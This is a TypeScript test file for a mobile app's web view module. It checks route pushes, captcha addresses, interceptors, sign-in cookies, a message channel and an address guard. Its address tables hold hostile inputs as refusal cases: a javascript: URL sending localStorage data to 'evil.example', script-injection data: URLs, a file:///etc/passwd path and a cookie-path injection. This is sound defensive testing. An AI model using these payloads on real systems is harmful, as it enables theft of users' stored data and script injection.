/*
 * Exercises the web view module along the path of a page: the push of its route, the address
 * check, the navigation hooks, the sign-in cookies and the result posted back over the "Bridge"
 * channel. Collaborators are replaced by spies on `TvNavigator.of`, a stubbed `ILaunch`, and
 * injected clocks, loaders and channels. Several of these replacements sit in module or static
 * state, so the file-wide teardown puts them back. A test that overrides something else, such as
 * `fetch` or the persona, has to undo it itself.
 */
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { AppENV, ILaunch, ServiceManager } from '../service_manager';
import { TvNavigator } from '../tavrix_mobile_lifecycle';
import { exchangeCookieChannel, TavrixCookieManager, setWebViewChannelForTesting } from './cookie/cookie_manager';
import { CaptchaInterceptor } from './interceptor/captcha_interceptor';
import { Interceptor, InterceptorManager } from './interceptor/interceptor';
import { URLReplaceInterceptor, URLReplaceManager } from './interceptor/url_replace';
import { initialUrlOf, WebViewViewModel, type WebViewPageConfig } from './pages/web_view/web_view_view_model';
import { captchaUrl } from './service/captcha_url';
import { bridgeChannel, buildWebViewPage, getCacheEnabledStatus } from './pages/web_view/web_view_arguments';
import { IWebViewImpl } from './service/webview_service';
import { WebAddressCheck } from './route/webview_routes';
import { RetryingLoad } from '../foundation';
import { configSettings, isCaptchaRoute, webViewRoute } from './route/web_view_route';
import * as platform from '../platform';
import { overridePersonaForTesting, resetDeviceFactsForTesting } from '../platform';
import { isExchangeOrigin, setExchangeHostSourceForTesting } from './web/exchange_hosts';
import { FOREIGN_FRAME_SANDBOX, frameSandboxFor, isOpenableWebAddress, WebAddressGuard } from './web/web_address';
import { MAX_TITLE_LENGTH, shownTitle } from './pages/web_view/web_view_view_model';
import { WebViewPage } from './pages/web_view/web_view_page';
import { FinalChain, RouteContext } from '../tavrix_mobile_lifecycle';
import { stubService } from '../service_manager/testing';

/**
 * Empties the service registry before stubbing `ILaunch`, so a second call replaces the first
 * instead of adding to it. The default profile is a signed-in user; pass nulls for a signed-out
 * one. The file's teardown does not touch the registry, so a test that depends on the environment
 * or profile calls this itself.
 */
function withLaunch(env: AppENV, profile: { userToken: string | null; uid: number | null } = { userToken: 'tok', uid: 123 }): void {
  ServiceManager.resetForTesting();
  stubService(ILaunch, { appConfig: { env, deviceId: 'd1', userAgent: 'ua' }, userProfile: profile });
}

/**
 * Trusts the loopback origin on port 4100 as the served one, plus the group hosts passed in. The
 * two differ for cookies: a group host over https yields a cookie domain, the served origin a
 * host-only cookie.
 */
const hosts = (groupHosts: { finalHost: string; host: string }[]) =>
  setExchangeHostSourceForTesting({ servedOrigin: () => 'http://127.0.0.1:4100', webBaseUrl: () => '', groupHosts: () => groupHosts });

afterEach(() => {
  setExchangeHostSourceForTesting(null);
  setWebViewChannelForTesting(null);
  // Builders are registered on the shared `InterceptorManager.instance`. Left there, the refusing
  // hook "a" of one test would also be asked in later ones.
  InterceptorManager.resetForTesting();
  vi.restoreAllMocks();
});

describe('openWebView', () => {
  it('pushes "WebView" with every key and the defaults', async () => {
    const push = vi.spyOn(TvNavigator, 'of').mockReturnValue({ pushNamed: vi.fn(() => Promise.resolve({ a: 1 })) } as never);
    expect(await new IWebViewImpl().openWebView('https://www.tavrix.example/help')).toEqual({ a: 1 });
    // The navigator stub is created inline, so its `pushNamed` is fetched back from what the `of`
    // spy returned.
    const pushed = (push.mock.results[0]!.value as { pushNamed: ReturnType<typeof vi.fn> }).pushNamed.mock.calls[0]!;
    expect(pushed[0]).toBe('WebView');
    // The array comparison is positional, so adding, dropping or reordering a pushed key fails
    // here. The full set matters because `configSettings` fills in different defaults for a map
    // that holds only `url`.
    expect(Object.keys(pushed[1] as object)).toEqual(['url', 'title', 'buildContext', 'isCaptchaPage', 'debuggingEnabled', 'needSetCookie', 'isShowRefresh', 'closeCallback', 'interceptors']);
    expect(pushed[1]).toMatchObject({ needSetCookie: true, isShowRefresh: true, isCaptchaPage: false, debuggingEnabled: false });
  });

  it.each([
    [undefined, true],
    [true, true],
    // A provider's checkout, though it may start on an exchange page, is not the exchange's.
    [false, false],
  ])('writes the sign-in cookies when asked %s: %s', async (needSetCookie, written) => {
    const pushNamed = vi.fn((_route: string, _args: unknown) => Promise.resolve(null));
    vi.spyOn(TvNavigator, 'of').mockReturnValue({ pushNamed } as never);
    // The undefined row passes an empty options object, so the key is truly absent and the default
    // of true is what gets tested.
    await new IWebViewImpl().openWebView('http://127.0.0.1:4100/simplex/simplex.html?order=FP1', needSetCookie === undefined ? {} : { needSetCookie });
    expect((pushNamed.mock.calls[0]![1] as { needSetCookie: boolean }).needSetCookie).toBe(written);
  });

  it.each([
    ['openWebView', (web: IWebViewImpl) => web.openWebView('https://www.tavrix.example/help'), 'https://www.tavrix.example/help'],
    ['openCaptcha', (web: IWebViewImpl) => web.openCaptcha('login', false), 'recaptcha.html'],
  ] as const)('%s fails with a failed fetch of its code, pushing nothing, and the next call opens the page', async (_name, open, address) => {
    // The captcha address depends on the environment, so `ILaunch` is stubbed before `openCaptcha`
    // runs.
    withLaunch(AppENV.test);
    const pushNamed = vi.fn((_route: string, _args: unknown) => Promise.resolve('closed'));
    vi.spyOn(TvNavigator, 'of').mockReturnValue({ pushNamed } as never);
    let fetches = 0;
    // `++fetches === 1` holds for the first call only: that fetch rejects and the next one imports
    // the real module. If `RetryingLoad` kept the rejected promise, the second open would fail
    // with the same "chunk lost".
    const web = new IWebViewImpl(() => 1, new RetryingLoad(() => (++fetches === 1 ? Promise.reject(new Error('chunk lost')) : import('./service/webview_later'))));
    await expect(open(web)).rejects.toThrow('chunk lost');
    expect(pushNamed).not.toHaveBeenCalled();
    expect(await open(web)).toBe('closed');
    // One push in total, made by the second call: the failed attempt is not replayed later. The
    // address is matched by a part of it because the captcha address also carries a time in its
    // query.
    expect(pushNamed.mock.calls.map(([route, args]) => [route, (args as { url: string }).url.includes(address)])).toEqual([['WebView', true]]);
  });

  it('gives a url-only map the defaults of a bare page and leaves fuller maps alone', () => {
    // `needSetCookie` becomes false here, while `openWebView` sends true by default. A route
    // pushed with a bare address therefore does not ask for the sign-in cookies.
    expect(configSettings({ url: 'u' })).toEqual({ url: 'u', isCaptchaPage: false, debuggingEnabled: false, needSetCookie: false, isShowRefresh: true });
    const full = { url: 'u', needSetCookie: true };
    // `toBe` demands the very same object. With a second key present nothing is filled in, not
    // even the missing `isShowRefresh`.
    expect(configSettings(full)).toBe(full);
  });

  // Only the boolean true in `all` turns caching on everywhere; the string 'true' with no paths
  // gives false. Path entries ignore letter case, so '/Help/' covers /help/faq, and a missing
  // config means no caching.
  it.each([
    [{ all: true }, 'https://x/about', true],
    [{ all: 'true', paths: [] }, 'https://x/about', false],
    [{ all: false, paths: ['/Help/'] }, 'https://x/help/faq', true],
    [{ all: false, paths: ['/Help/'] }, 'https://x/about', false],
    [undefined, 'https://x/help', false],
  ])('web cache %j for %s is %s', (config, url, expected) => {
    expect(getCacheEnabledStatus(url, () => config)).toBe(expected);
  });
});

describe('captcha address', () => {
  // Each environment gets a distinct origin, so the resulting address shows which one was picked.
  const origins = { production: 'https://cap.example', preProduction: 'https://pre.example', test: 'https://test.example', productionLabel: 'verify' };
  // The two pages do not map environments alike. A true flag selects recaptcha_v3.html, where
  // preProd uses the test origin; with false, preProd has its own origin and prod is built from
  // the label and the domain, 'verify' + '.tavrix.example'. Testnet shares the production origin
  // in both, and growth shares the test one.
  it.each([
    [AppENV.prod, true, 'https://cap.example/recaptcha_v3.html'],
    [AppENV.testnet, true, 'https://cap.example/recaptcha_v3.html'],
    [AppENV.preProd, true, 'https://test.example/recaptcha_v3.html'],
    [AppENV.test, true, 'https://test.example/recaptcha_v3.html'],
    [AppENV.growth, true, 'https://test.example/recaptcha_v3.html'],
    [AppENV.prod, false, 'https://verify.tavrix.example/recaptcha.html'],
    [AppENV.preProd, false, 'https://pre.example/recaptcha.html'],
    [AppENV.testnet, false, 'https://cap.example/recaptcha.html'],
    [AppENV.test, false, 'https://test.example/recaptcha.html'],
    [AppENV.growth, false, 'https://test.example/recaptcha.html'],
  ])('%s, v2 %s: %s', (env, v2, expected) => {
    // The clock value ends in .9 to show that the fraction is cut and not rounded: 1700000000123.9
    // gives v=1700000000123, not 124 at the end.
    expect(captchaUrl(env, v2, 1_700_000_000_123.9, origins, () => 'tavrix.example')).toBe(`${expected}?v=1700000000123`);
  });
});

describe('interceptors', () => {
  // Logs its name when asked and answers with `allow`, so the log shows both the order of the
  // hooks and the point where the chain stopped.
  class Recorder extends Interceptor {
    constructor(readonly name: string, readonly log: string[], readonly allow = true) {
      super();
    }
    override requestBefore(): boolean {
      this.log.push(this.name);
      return this.allow;
    }
  }

  // Builds a complete configuration so that a test names only the fields it is about; `over` is
  // spread last and wins.
  const config = (over: Partial<WebViewPageConfig> = {}): WebViewPageConfig => ({
    url: 'https://www.tavrix.example/a', title: 'T', userAgent: '', needSetCookie: false, debuggingEnabled: false, cacheEnabled: false,
    isShowRefresh: true, isCaptchaPage: false, javascriptChannels: [], closeCallback: null, interceptors: null, ...over,
  });
  const nav = { canPop: () => true, pop: vi.fn() };

  it('runs the caller hooks first, then the registered ones, stopping at the first refusal', () => {
    const log: string[] = [];
    InterceptorManager.instance.addInterceptorBuilder('a', () => new Recorder('a', log, false));
    // Registered under a key that is already taken. If it replaced the first builder, the log
    // would show 'second a' and, since this hook allows, go on to 'b'.
    InterceptorManager.instance.addInterceptorBuilder('a', () => new Recorder('second a', log));
    InterceptorManager.instance.addInterceptorBuilder('b', () => new Recorder('b', log));
    const model = new WebViewViewModel(config({ interceptors: [new Recorder('caller', log)] }), nav);
    // The caller's hook allows, "a" refuses, and that one refusal decides the answer, so "b" is
    // not asked.
    expect(model.onNavigationRequest('https://x/')).toBe(false);
    expect(log).toEqual(['caller', 'a']);
  });

  it('keeps port, query and fragment of the loaded address and moves an unreachable host', () => {
    vi.spyOn(URLReplaceManager, 'selection').mockReturnValue({
      isAvailableHost: (h) => h !== 'www.down.example',
      getAvailableHost: (h) => (h === 'www.down.example' ? 'www.up.example' : h),
    });
    // Parsing encodes the space as %20 but keeps port 8443, the query and the fragment. The next
    // case swaps only the host name, and text that does not parse comes back unchanged.
    expect(initialUrlOf('https://host:8443/a b?x=1#top')).toBe('https://host:8443/a%20b?x=1#top');
    expect(initialUrlOf('https://www.down.example:8443/p?q=1#f')).toBe('https://www.up.example:8443/p?q=1#f');
    expect(initialUrlOf('not a url')).toBe('not a url');
  });

  it('redirects a navigation off an unreachable host and lets every other one go ahead', async () => {
    vi.spyOn(URLReplaceManager, 'selection').mockReturnValue({
      isAvailableHost: (h) => h !== 'www.down.example',
      getAvailableHost: () => 'www.up.example',
    });
    const interceptor = new URLReplaceInterceptor();
    const loadUrl = vi.fn();
    // The interceptor redirects by loading the replacement address through its controller, so one
    // has to be assigned before a navigation off an unreachable host is tried.
    interceptor.controller = { loadUrl } as never;
    expect(interceptor.requestBefore('https://other.example/x')).toBe(true);
    // An address that does not parse has no host to judge, so the navigation goes ahead instead of
    // throwing.
    expect(interceptor.requestBefore('::not parsable::')).toBe(true);
    expect(interceptor.requestBefore('https://www.down.example/p?q=1#f')).toBe(false);
    // The refusal is returned synchronously, while the replacement load may follow it. One
    // microtask is let pass before looking for the call.
    await Promise.resolve();
    expect(loadUrl).toHaveBeenCalledWith('https://www.up.example/p?q=1#f');
  });

  it('reports captcha timing only for captcha addresses', () => {
    // Both interceptors read this variable through their clock function, so assigning to it moves
    // their time.
    let now = 1000;
    const track = { uploadEvent: vi.fn() };
    const plain = new CaptchaInterceptor(() => now, track);
    plain.onWebViewCreated();
    plain.onPageStarted('https://x/help');
    plain.onPageFinished('https://x/help');
    expect(track.uploadEvent).not.toHaveBeenCalled();
    const captcha = new CaptchaInterceptor(() => now, track);
    captcha.onWebViewCreated();
    now = 1500;
    captcha.onPageStarted('https://x/recaptcha_v3.html?v=1');
    now = 2500;
    captcha.onPageFinished('https://x/recaptcha_v3.html?v=1');
    // Created at 1000, started at 1500, finished at 2500. `pageFinishTime` is 1500, which matches
    // 2500 - 1000, the time since creation, and not the 1000 since the page started.
    expect(track.uploadEvent).toHaveBeenCalledWith('trackCaptcha', {
      isUseV2Captcha: true, startTime: 1500, webViewCreateTime: 1000, endTime: 2500, url: 'https://x/recaptcha_v3.html?v=1', pageFinishTime: 1500,
    });
  });
});

describe('sign-in cookies', () => {
  // One group host beside the served loopback origin gives both kinds of cookie: one for the whole
  // configured domain and one for a single host.
  beforeEach(() => hosts([{ finalHost: 'm.example.com', host: 'example.com' }]));

  // Only prod uses the plain names; testnet and test add a suffix. The last row is the served
  // origin over http, hence no domain and no Secure flag.
  it.each([
    [AppENV.prod, 'https://m.example.com/x', ['tv_t_c_k', 'tv_i_d_k'], '.example.com', true],
    [AppENV.testnet, 'https://m.example.com/x', ['tv_t_c_k_testnet', 'tv_i_d_k_testnet'], '.example.com', true],
    [AppENV.test, 'http://127.0.0.1:4100/webview/help.html', ['tv_t_c_k_testnet', 'tv_i_d_k_testnet'], null, false],
  ])('%s on %s', (env, url, names, domain, secure) => {
    withLaunch(env);
    const cookies = new TavrixCookieManager(() => 10).cookiesFor(url);
    // The clock reads 10, so both cookies expire seven days of milliseconds later, at 604800010.
    // The first carries the token, the second the uid and the device id joined by a semicolon,
    // '123;d1'.
    expect(cookies.map((c) => [c.name, c.value, c.domain, c.secure, c.expires])).toEqual([
      [names[0], 'tok', domain, secure, 10 + 604_800_000],
      [names[1], '123;d1', domain, secure, 10 + 604_800_000],
    ]);
  });

  it.each(['https://m.example.com.evil.test/', 'https://evil.m.example.com/', 'https://example.org/', 'ftp://m.example.com/', 'https://a.b.c.d/', 'not a url'])('writes nothing for %s', (url) => {
    // The user is signed in, so an empty list is due to the address alone. A subdomain of the
    // group host is refused too, although a cookie set for the configured domain would reach it.
    withLaunch(AppENV.prod);
    expect(new TavrixCookieManager().cookiesFor(url)).toEqual([]);
  });

  // One rule for the bridge and the cookie writer: the exact origin (scheme, host, port).
  it.each([
    ['https://m.example.com', true],
    ['http://m.example.com', false],
    ['https://m.example.com:8443', false],
    ['https://evilm.example.com', false],
    ['https://m.example.com.evil.example', false],
    ['https://sub.m.example.com', false],
    ['null', false],
    ['data:text/html,<p>x</p>', false],
    ['blob:https://m.example.com/6f1c5a0e-0000-4000-8000-000000000000', false],
    ['http://127.0.0.1:4100', true],
    ['http://127.0.0.1:4101', false],
    ['https://127.0.0.1:4100', false],
    ['http://localhost:4100', false],
    ['http://127.0.0.2:4100', false],
  ])('origin %s is the exchange\'s: %s (bridge and cookies alike)', (origin, trusted) => {
    withLaunch(AppENV.prod);
    // The blob: row parses to the origin of a trusted host, so it is the protocol check that turns
    // it down and not the origin comparison.
    expect(isExchangeOrigin(origin)).toBe(trusted);
    // Runs the same row through the cookie writer with a page address on that origin, so the two
    // rules cannot drift apart without a failure here.
    expect(new TavrixCookieManager().cookiesFor(`${origin}/page`).length > 0).toBe(trusted);
  });

  it('has the page\'s own exchange write each cookie with its answer, once while it stays the same', async () => {
    // Builds a new `Response` for each call, because the body of one can be read only once.
    const fetchMock = vi.fn((_url: string, _init?: RequestInit) => Promise.resolve(new Response('{}', { status: 200 })));
    vi.stubGlobal('fetch', fetchMock);
    try {
      // The value holds a semicolon and an equals sign, which would break up a plain cookie
      // string. It has to arrive unchanged inside the JSON body.
      const cookie = { url: 'http://127.0.0.1:4100/static/webview/a.html', name: 'tv_t_c_k_testnet', value: 'a;b=c', domain: null, path: '/static/webview/', expires: '5', secure: false };
      expect(await exchangeCookieChannel.invokeMethod('setCookie', cookie)).toBe(true);
      // Only `expires` differs from the write before, and that does not count as a change: the
      // call answers true without a request. This is why the list below has three requests for the
      // first four calls.
      expect(await exchangeCookieChannel.invokeMethod('setCookie', { ...cookie, expires: '6' })).toBe(true);
      expect(await exchangeCookieChannel.invokeMethod('removeCookie', { url: cookie.url, name: cookie.name, domain: null, path: cookie.path })).toBe(true);
      // The same cookie is sent again here, because the removal also has to drop the memory of the
      // earlier write. Otherwise this call would be skipped and the cookie would stay missing.
      expect(await exchangeCookieChannel.invokeMethod('setCookie', cookie)).toBe(true);
      expect(await exchangeCookieChannel.invokeMethod('setCookie', { ...cookie, url: 'not a url' })).toBe(false);
      const sent = fetchMock.mock.calls.map(([url, init]) => [url, init?.credentials, JSON.parse(String(init?.body)) as unknown]);
      // The address only tells where to send the request, so it is left out of the expected body.
      const { url: _url, ...written } = cookie;
      expect(sent).toEqual([
        ['http://127.0.0.1:4100/webview/cookies', 'include', { op: 'set', cookie: written }],
        ['http://127.0.0.1:4100/webview/cookies', 'include', { op: 'remove', cookie: { name: cookie.name, domain: null, path: cookie.path } }],
        ['http://127.0.0.1:4100/webview/cookies', 'include', { op: 'set', cookie: written }],
      ]);
      // The next write uses another cookie name, so it is not skipped as already written and
      // really meets the 403. A refused write must answer false.
      fetchMock.mockResolvedValueOnce(new Response('{}', { status: 403 }));
      expect(await exchangeCookieChannel.invokeMethod('setCookie', { ...cookie, name: 'tv_i_d_k_testnet' })).toBe(false);
    } finally {
      vi.unstubAllGlobals();
    }
  });

  // The path is the page's directory, up to the last slash, with its percent-encoding kept. A
  // directory containing a semicolon falls back to '/', since a semicolon would end the path
  // attribute in a cookie string.
  it.each([
    ['https://m.example.com/static/webview/cookies.html?x=1', '/static/webview/'],
    ['https://m.example.com/earn', '/'],
    ['https://m.example.com/', '/'],
    ['https://m.example.com/a%20b/c.html', '/a%20b/'],
    ["https://m.example.com/a;path=/x/c.html", '/'],
  ])('the cookies of %s stay in %s', (url, path) => {
    withLaunch(AppENV.prod);
    expect(new TavrixCookieManager().cookiesFor(url).map((c) => c.path)).toEqual([path, path]);
  });

  it('removes what it wrote, by the same name, path and domain, once the last web view is released', async () => {
    withLaunch(AppENV.prod);
    const invokeMethod = vi.fn((_method: string, _args?: unknown) => Promise.resolve(true));
    setWebViewChannelForTesting({ name: 'webview', invokeMethod });
    const manager = new TavrixCookieManager();
    // Two distinct objects stand for two open web views; the manager has to tell them apart to
    // know when the last one is released.
    const [first, second] = [{ id: 1 }, { id: 2 }] as never[];
    manager.setCookieForMain(first!, 'https://m.example.com/static/a.html');
    manager.setCookieForMain(second!, 'https://m.example.com/static/b.html');
    await manager.releaseCookies(first!);
    // The second web view is still open and uses the same cookies, so releasing the first one
    // removes nothing.
    expect(invokeMethod.mock.calls.filter(([method]) => method === 'removeCookie')).toEqual([]);
    await manager.releaseCookies(second!);
    // Both pages lie in /static/, so their cookies share name, domain and path, and one removal
    // per name clears them. Path and domain have to equal those of the write, because a browser
    // treats a cookie with another path or domain as a different one.
    expect(invokeMethod.mock.calls.filter(([method]) => method === 'removeCookie').map(([, args]) => args)).toEqual([
      { url: 'https://m.example.com/static/b.html', name: 'tv_t_c_k', domain: '.example.com', path: '/static/' },
      { url: 'https://m.example.com/static/b.html', name: 'tv_i_d_k', domain: '.example.com', path: '/static/' },
    ]);
    setWebViewChannelForTesting(null);
  });

  it('writes the signed-out values', () => {
    withLaunch(AppENV.prod, { userToken: null, uid: null });
    // Signing out does not stop the writing: both cookies are still produced, with -1 in place of
    // the missing uid and the device id kept.
    expect(new TavrixCookieManager().cookiesFor('https://m.example.com/').map((c) => c.value)).toEqual(['', '-1;d1']);
  });
});

describe('"Bridge" channel', () => {
  it('pops the opener with an object from a trusted origin and ignores the rest', () => {
    const pop = vi.fn();
    vi.spyOn(TvNavigator, 'of').mockReturnValue({ pop } as never);
    const channel = bridgeChannel(null, (origin) => origin === 'https://cap.example');
    // The three posts are dropped for different reasons: an origin that is not trusted, JSON that
    // is an array and not an object, and text that is not JSON.
    channel.onMessageReceived('{"a":1}', 'https://evil.example');
    channel.onMessageReceived('[1]', 'https://cap.example');
    channel.onMessageReceived('not json', 'https://cap.example');
    expect(pop).not.toHaveBeenCalled();
    channel.onMessageReceived('{"a":1}', 'https://cap.example');
    expect(pop).toHaveBeenCalledWith({ a: 1 });
  });

  it('takes the result once: a second post does not close the page beneath', () => {
    const pop = vi.fn();
    vi.spyOn(TvNavigator, 'of').mockReturnValue({ pop } as never);
    // Every origin is trusted here, so only the "once" rule can hold back the second post. The
    // first one pops the web view, and another pop would hit whatever page lies below it.
    const channel = bridgeChannel(null, () => true);
    channel.onMessageReceived('{"ticket":"t1"}', 'https://cap.example');
    channel.onMessageReceived('{"ticket":"t2"}', 'https://cap.example');
    expect(pop.mock.calls).toEqual([[{ ticket: 't1' }]]);
  });
});

describe('web addresses', () => {
  it.each([
    ['https://www.tavrix.example/help', true],
    ['http://127.0.0.1:4100/static/webview/help.html', true],
    ['HTTPS://WWW.TAVRIX.EXAMPLE/', true],
    ['about:blank', true],
    ['about:blank#x', false],
    ['about:srcdoc', false],
    ['javascript:fetch("//evil.example/?"+localStorage.profile)', false],
    ['JavaScript:alert(1)', false],
    ['  javascript:alert(1)', false],
    ['java\tscript:alert(1)', false],
    ['data:text/html,<script>alert(1)</script>', false],
    ['blob:http://127.0.0.1:4100/0b6c4b8e-8a8e-4f8e-9b1e-000000000000', false],
    ['file:///etc/passwd', false],
    ['tavrix://trade', false],
    ['/relative/path', false],
    ['', false],
  ])('%s may be opened: %s', (url, openable) => {
    // URL parsing trims leading spaces and drops a tab inside the scheme, so those rows still read
    // as javascript: and are refused. The blank page is matched as exact text, which is why
    // about:blank#x fails, and a relative path fails because no base is given.
    expect(isOpenableWebAddress(url.replace('\\t', '\t'))).toBe(openable);
    const chain = new FinalChain();
    new WebAddressGuard().interceptor(new RouteContext({ context: null, routeName: 'WebView', arguments: { url }, pushType: 0 as never }), chain);
    // The guard has to stop the chain exactly where the predicate says no, so each row is run
    // through both.
    expect(chain.stopped).toBe(!openable);
  });

  it('refuses a push while the address check\'s code is missing, and checks the next push once it came', async () => {
    let fetches = 0;
    const check = new WebAddressCheck(new RetryingLoad(() => (++fetches === 1 ? Promise.reject(new Error('chunk lost')) : import('./service/webview_later'))));
    const push = async (url: string): Promise<FinalChain> => {
      const chain = new FinalChain();
      check.interceptor(new RouteContext({ context: null, routeName: 'WebView', arguments: { url }, pushType: 0 as never }), chain);
      // The check may answer only after its code has been fetched, so the chain's `future` is
      // awaited before `stopped` is read.
      await chain.future;
      return chain;
    };
    // The same address is refused first and passes second: the first fetch fails, and without the
    // check's code nothing may open. The third push reuses the loaded code, so the count ends at
    // two.
    expect((await push('https://x/')).stopped).toBe(true);
    expect((await push('https://x/')).stopped).toBe(false);
    expect((await push('javascript:alert(1)')).stopped).toBe(true);
    expect(fetches).toBe(2);
  });

  // The address is read only from the `url` key of an object that is not an array. An address
  // passed bare or inside an array therefore counts as no address at all.
  it.each([[undefined], [null], [5], [['https://x/']], ['https://x/']])('a push with arguments %j is refused', (args) => {
    const chain = new FinalChain();
    new WebAddressGuard().interceptor(new RouteContext({ context: null, routeName: 'WebView', arguments: args, pushType: 0 as never }), chain);
    expect(chain.stopped).toBe(true);
  });

  // Scheme, host and port all have to match the client's origin for the sandbox to be left off, so
  // even localhost counts as foreign to 127.0.0.1. A relative path resolves against the client and
  // is its own, while about:blank has an opaque origin that equals none.
  it.each([
    ['http://127.0.0.1:4100/static/webview/bridge.html', null],
    ['/static/webview/bridge.html', null],
    ['http://127.0.0.1:4101/static/webview/bridge.html', FOREIGN_FRAME_SANDBOX],
    ['http://localhost:4100/', FOREIGN_FRAME_SANDBOX],
    ['https://127.0.0.1:4100/', FOREIGN_FRAME_SANDBOX],
    ['https://www.tavrix.example/', FOREIGN_FRAME_SANDBOX],
    ['about:blank', FOREIGN_FRAME_SANDBOX],
  ])('a frame showing %s is sandboxed with %s', (url, sandbox) => {
    expect(frameSandboxFor(url, 'http://127.0.0.1:4100')).toBe(sandbox);
  });

  it('never lets a foreign frame navigate the client', () => {
    // Matching by prefix also catches the longer variants of the token, such as the one that
    // allows navigation after a user's tap.
    expect(FOREIGN_FRAME_SANDBOX.split(' ').filter((token) => token.startsWith('allow-top-navigation'))).toEqual([]);
  });

  // The emoji takes two UTF-16 units, so the last row shows that the limit counts whole
  // characters. A cut by `length` would keep only half as many and could split one in the middle.
  it.each([
    ['short', 'short'],
    ['x'.repeat(MAX_TITLE_LENGTH), 'x'.repeat(MAX_TITLE_LENGTH)],
    ['x'.repeat(MAX_TITLE_LENGTH + 1), 'x'.repeat(MAX_TITLE_LENGTH)],
    ['😀'.repeat(MAX_TITLE_LENGTH + 5), '😀'.repeat(MAX_TITLE_LENGTH)],
  ])('a title of %#j is shown cut to its limit', (title, shown) => {
    expect(shownTitle(title)).toBe(shown);
  });
});

describe('route arguments', () => {
  it.each([[null], ['https://x/'], [[{ url: 'u' }]], [{ title: 'no url' }], [{ url: 'javascript:alert(1)' }], [{ url: 'data:text/html,x' }]])('%j gives a blank page', (args) => {
    const page = buildWebViewPage(args, WebViewPage) as { type: unknown; props: { style?: unknown } };
    // An empty `div` of zero size replaces the page, so the page builder turns down a bad address
    // by itself and does not rely on the guard having run.
    expect(page.type).toBe('div');
    expect(page.props.style).toEqual({ width: 0, height: 0 });
  });

  it('gives every page pushed through openWebView the "Bridge" channel and a bare push none', () => {
    // Reads the configuration from the props of the returned element, so nothing has to be
    // rendered.
    const channels = (args: unknown) => (buildWebViewPage(args, WebViewPage) as { props: { config: { javascriptChannels: { name: string }[]; needSetCookie: boolean } } }).props.config;
    expect(channels({ url: 'https://x/' })).toMatchObject({ javascriptChannels: [], needSetCookie: false });
    // `closeCallback` and `interceptors` are left out, and the map still counts as a full push and
    // gets the channel.
    const full = { url: 'https://x/', title: null, buildContext: null, isCaptchaPage: false, debuggingEnabled: false, needSetCookie: true, isShowRefresh: true };
    expect(channels(full).javascriptChannels.map((c) => c.name)).toEqual(['Bridge']);
  });
});

describe('cookie writes on iOS', () => {
  // The persona and the device facts are module overrides that `vi.restoreAllMocks` does not
  // reach, so they are reset here.
  afterEach(() => {
    overridePersonaForTesting(null);
    resetDeviceFactsForTesting();
  });

  // The old system 10.3 takes the script route, and 14 and 16 take the native channel. The
  // three-part version checks that a patch number does not upset the parsing.
  it.each([
    ['10.3', true],
    ['16.4', false],
    ['14.2.1', false],
  ])('system version %s writes by script: %s', async (version, byScript) => {
    overridePersonaForTesting('ios');
    vi.spyOn(platform, 'readDeviceFacts').mockReturnValue({ osVersion: version } as never);
    const invokeMethod = vi.fn(() => Promise.resolve(true));
    setWebViewChannelForTesting({ name: 'webview', invokeMethod });
    const evaluateJavascript = vi.fn(() => Promise.resolve(null));
    const cookie = { url: 'https://m.example.com/', name: 'tv_t_c_k', value: 't', domain: '.example.com', path: '/', secure: true, expires: 5 };
    expect(await new TavrixCookieManager().setCookie({ evaluateJavascript } as never, cookie)).toBe(true);
    // The two assertions together demand exactly one route per write: the script or the channel,
    // not both and not neither.
    expect(evaluateJavascript.mock.calls.length > 0).toBe(byScript);
    expect(invokeMethod.mock.calls.length > 0).toBe(!byScript);
    if (!byScript) {
      // The expiry goes over the channel as text, so the number 5 arrives as '5'.
      expect(invokeMethod).toHaveBeenCalledWith('setCookie', { url: cookie.url, name: 'tv_t_c_k', value: 't', domain: '.example.com', path: '/', expires: '5', secure: true });
    } else {
      // The path sits in the script as a quoted literal of its own, while the domain and flags
      // follow as fixed text. Only this tail is compared, so the earlier part of the script may
      // change freely.
      expect(String((evaluateJavascript.mock.calls[0] as unknown[] | undefined)?.[0])).toContain(`'; path=' + "/" + ";domain=.example.com;Secure;SameSite=Strict"`);
    }
  });
});

describe('"WebView" route', () => {
  // Only a map with `isCaptchaPage` set to true opens as a full-screen dialog. Arguments that are
  // no map at all get the ordinary page transition and do not throw.
  it.each([
    [{ url: 'https://x/' }, 'page'],
    [{ url: 'https://x/', isCaptchaPage: false, debuggingEnabled: false, needSetCookie: true, isShowRefresh: true }, 'page'],
    [{ url: 'https://x/', isCaptchaPage: true, debuggingEnabled: false, needSetCookie: true, isShowRefresh: true }, 'fullscreen-dialog'],
    ['not a map', 'page'],
  ])('%j is shown with the %s transition', (args, transition) => {
    expect(webViewRoute({ name: 'WebView', arguments: args }, null, isCaptchaRoute(args)).transitionName).toBe(transition);
  });
});
